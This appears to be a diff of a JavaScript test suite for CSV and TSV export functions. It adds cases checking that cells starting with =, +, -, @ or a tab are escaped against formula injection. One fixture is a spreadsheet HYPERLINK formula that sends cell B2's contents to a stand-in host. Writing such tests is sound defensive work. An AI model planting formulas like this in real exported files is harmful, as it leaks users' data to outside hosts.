@@ -13,6 +13,12 @@ describe('export fields', () => {
     ['cr\r', '"cr\r"'],
     ['☕ 🇫🇷', '☕ 🇫🇷'],
     ['', ''],
+    ['=HYPERLINK("http://x?leak="&B2,"go")', `"'=HYPERLINK(""http://x?leak=""&B2,""go"")"`],
+    ['+1 555', "'+1 555"],
+    ['-5 °C', "'-5 °C"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tinset', "'\tinset"],
+    ['a=b', 'a=b'],
   ])('CSV writes %j as %j', (text, field) => {
     expect(csvField(text)).toBe(field);
   });
@@ -22,6 +28,8 @@ describe('export fields', () => {
     ['a\r\n\tb', 'a b'],
     ['one\u2028two', 'one two'],
     ['"quoted", kept', '"quoted", kept'],
+    ['=1+1', "'=1+1"],
+    ['\t=1+1', ' =1+1'],
   ])('TSV writes %j as %j', (text, field) => {
     expect(tsvField(text)).toBe(field);
   });
